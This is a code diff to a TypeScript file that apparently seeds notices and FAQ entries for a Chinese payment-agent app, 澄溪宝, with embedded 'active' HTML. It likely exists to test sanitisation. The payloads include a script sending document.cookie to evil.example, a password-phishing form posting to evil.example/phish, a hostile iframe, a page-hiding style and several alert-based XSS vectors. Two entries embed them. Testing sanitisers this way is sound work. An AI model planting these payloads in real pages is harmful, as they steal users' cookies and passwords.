@@ -50,8 +50,11 @@ const pic = (name: string, alt: string, style = 'width:100%;border-radius:8px;')
 const ACTIVE = {
   script: `<script>document.cookie && fetch('https://evil.example/steal?c=' + document.cookie);</script>`,
   onerror: `<img src="/static/content/none.png" alt="" onerror="alert('xss')">`,
-  onclick: `<p onclick="alert('clicked')" style="color:#1677ff;">点击查看详情</p>`,
+  onclick: `<p onclick="alert('clicked')" style="color:#0958d9;">点击查看详情</p>`,
   jsLink: `<a href="javascript:alert('xss')">立即领取奖励</a>`,
+  frame: `<iframe src="https://evil.example/frame" width="300" height="200"></iframe>`,
+  style: `<style>body { display: none !important; } .cx-page { background: red !important; }</style>`,
+  form: `<form action="https://evil.example/phish" method="post"><input name="pwd" type="password" placeholder="请输入登录密码"><button type="submit">验证身份</button></form>`,
 };
 
 interface Entry {
@@ -65,7 +68,7 @@ const NOTICES: Entry[] = [
     title: '澄溪宝代理端全新上线',
     sum: '全新代理端现已上线，商户入驻、收款码、团队管理和提现一站完成。',
     html: `${pic('banner.svg', '澄溪宝')}
-<h3 style="color:#1677ff;">全新代理端正式上线</h3>
+<h3 style="color:#0958d9;">全新代理端正式上线</h3>
 <p>尊敬的代理伙伴：全新的<strong>澄溪宝代理端</strong>今日正式上线，欢迎下载体验。</p>
 <ul><li>商户入驻：资料填写、密钥录入、测试收款一气呵成；</li><li>收款码：按费率生成，随时展示给客户扫码；</li><li>团队管理：查看下级、调整费率、追踪佣金；</li><li>资金：佣金、分润、零钱三个账户，随时申请提现。</li></ul>
 <p>如在使用中遇到问题，请查看<a href="/mobileapp/download/index.html">下载页面</a>获取最新版本，或联系您的上级代理。</p>`,
@@ -74,7 +77,7 @@ const NOTICES: Entry[] = [
     title: '关于花呗收款费率调整的通知',
     sum: '自下月1日起，花呗收款基础费率调整，具体费率以费率表为准。',
     html: `<p>各位代理：</p>
-<p style="text-indent:2em;">根据支付宝渠道成本变化，自<span style="color:#f5222d;font-weight:bold;">下月1日</span>起，花呗收款基础费率调整如下：</p>
+<p style="text-indent:2em;">根据支付宝渠道成本变化，自<span style="color:#cf1322;font-weight:bold;">下月1日</span>起，花呗收款基础费率调整如下：</p>
 <table border="1" cellpadding="6" style="border-collapse:collapse;width:100%;text-align:center;">
 <thead><tr style="background:#f0f5ff;"><th>业务</th><th>调整前</th><th>调整后</th></tr></thead>
 <tbody><tr><td>花呗收款</td><td>0.60%</td><td>0.55%</td></tr><tr><td>信用卡收款</td><td>0.60%</td><td>0.58%</td></tr><tr><td>借记卡收款</td><td>0.38%</td><td>0.38%</td></tr></tbody></table>
@@ -89,21 +92,25 @@ ${ACTIVE.script}
 ${ACTIVE.onerror}
 <ol><li>打开首页“活动奖励”；</li><li>找到已达成的目标，点击“领取奖励”；</li><li>奖励将在核对后发放。</li></ol>
 <p>${ACTIVE.jsLink}（此链接无效，请以活动页面为准）</p>
-${ACTIVE.onclick}`,
+${ACTIVE.onclick}
+${ACTIVE.frame}
+${ACTIVE.style}
+${ACTIVE.form}
+<p>活动细则见<a href="https://www.example.com/campaign-rules">活动说明</a>。</p>`,
   },
   {
     title: '系统升级维护公告',
     sum: '本周日凌晨1:00至5:00系统升级维护，期间暂停提现与卡密回收。',
     html: `<p><strong>维护时间：</strong>本周日 01:00 — 05:00</p>
 <p><strong>影响范围：</strong></p>
-<ul><li>提现申请暂停受理，维护结束后自动恢复；</li><li>卡密回收暂停提交；</li><li>收款业务<span style="color:#52c41a;">不受影响</span>。</li></ul>
+<ul><li>提现申请暂停受理，维护结束后自动恢复；</li><li>卡密回收暂停提交；</li><li>收款业务<span style="color:#237804;">不受影响</span>。</li></ul>
 <p>给您带来不便，敬请谅解。</p>`,
   },
   {
     title: '谨防冒充客服诈骗',
     sum: '平台不会以任何理由索要您的登录密码、短信验证码和卡密，请提高警惕。',
     html: `${pic('safety.svg', '安全提醒')}
-<p style="color:#fa541c;font-size:16px;"><strong>平台工作人员不会向您索要密码、短信验证码或卡密！</strong></p>
+<p style="color:#ad2102;font-size:16px;"><strong>平台工作人员不会向您索要密码、短信验证码或卡密！</strong></p>
 <p>近期有不法分子冒充平台客服，以“账户异常”“返还手续费”为由诱导代理转账。请牢记：</p>
 <ol><li>不点击陌生链接，不下载来历不明的应用；</li><li>不向任何人透露验证码；</li><li>遇到可疑情况，请通过“服务中心”的官方联系方式核实。</li></ol>`,
   },
@@ -115,11 +122,11 @@ ${ACTIVE.onclick}`,
 <table border="1" cellpadding="4" style="border-collapse:collapse;width:100%;"><tr><th>步骤</th><th>说明</th></tr><tr><td>填写资料</td><td>商户名称、支付宝账号、费率和限额</td></tr><tr><td>录入密钥</td><td>appId、应用私钥、支付宝公钥</td></tr><tr><td>测试上线</td><td>扫码测试成功后即可上线收款</td></tr></table>`,
   },
   {
-    title: '提现到账时间说明',
+    title: '提现到账时间说明 <b>工作日</b> & 节假日',
     sum: '工作日提交的提现申请一般在24小时内到账，节假日顺延。',
     html: `<p>提现申请提交后，财务将在<b>1个工作日</b>内处理：</p>
 <ul><li>工作日 9:00—17:00 提交：当天处理；</li><li>17:00 之后提交：次个工作日处理；</li><li>节假日提交：节后第一个工作日处理。</li></ul>
-<p style="color:#8c8c8c;font-size:12px;">提现手续费以提现页面显示为准。</p>`,
+<p style="color:#595959;font-size:12px;">提现手续费以提现页面显示为准。</p>`,
   },
   {
     title: '卡密回收新增京东E卡',
@@ -168,16 +175,20 @@ const QUESTIONS: Entry[] = [
   {
     title: '为什么提示“您无权使用商户功能”？',
     sum: '您的账户尚未开通商户权限，请联系上级代理开通。',
-    html: `<p>商户功能需要平台为您的账户开通权限。出现该提示说明您的账户<span style="color:#f5222d;">尚未开通</span>，请联系您的上级代理或<a href="/mobileapp/profile/cscenter.html">服务中心</a>。</p>
+    html: `<p>商户功能需要平台为您的账户开通权限。出现该提示说明您的账户<span style="color:#cf1322;">尚未开通</span>，请联系您的上级代理或<a href="/mobileapp/profile/cscenter.html">服务中心</a>。</p>
 ${ACTIVE.onerror}
 ${ACTIVE.script}
-<p>开通后重新进入“商户入驻”即可使用。${ACTIVE.jsLink}</p>`,
+<p>开通后重新进入“商户入驻”即可使用。${ACTIVE.jsLink}</p>
+${ACTIVE.frame}
+${ACTIVE.style}
+${ACTIVE.form}
+<p>更多说明见<a href="https://www.example.com/help/merchant">帮助中心</a>。</p>`,
   },
   {
     title: '卡密提交后多久核销？',
     sum: '一般10分钟至2小时内完成核销，结果可在卡密订单中查看。',
     html: `<p>卡密提交后进入<b>待核销</b>状态，一般在10分钟至2小时内完成核销：</p>
-<ul><li><span style="color:#52c41a;">销卡成功</span>：到账金额计入零钱账户；</li><li><span style="color:#f5222d;">销卡失败</span>：请核对卡号、卡密和面值后重新提交。</li></ul>
+<ul><li><span style="color:#237804;">销卡成功</span>：到账金额计入零钱账户；</li><li><span style="color:#cf1322;">销卡失败</span>：请核对卡号、卡密和面值后重新提交。</li></ul>
 <p onclick="alert(1)">每晚22:00至次日1:00为维护时间，请勿提交。</p>`,
   },
   {
@@ -220,7 +231,7 @@ function plainEntries(list: Array<[string, string, string]>): Entry[] {
   return list.map(([title, sum, body], i) => ({
     title,
     sum,
-    html: `<p>${body}</p>${i % 4 === 0 ? `<p style="color:#8c8c8c;font-size:12px;">如有疑问，请联系<a href="/mobileapp/profile/cscenter.html">服务中心</a>。</p>` : ''}${i % 5 === 2 ? `<ul><li>澄溪宝运营团队</li><li>${['客服热线：400-800-0000', '服务时间：9:00—21:00'][i % 2]}</li></ul>` : ''}`,
+    html: `<p>${body}</p>${i % 4 === 0 ? `<p style="color:#595959;font-size:12px;">如有疑问，请联系<a href="/mobileapp/profile/cscenter.html">服务中心</a>。</p>` : ''}${i % 5 === 2 ? `<ul><li>澄溪宝运营团队</li><li>${['客服热线：400-800-0000', '服务时间：9:00—21:00'][i % 2]}</li></ul>` : ''}`,
   }));
 }
 
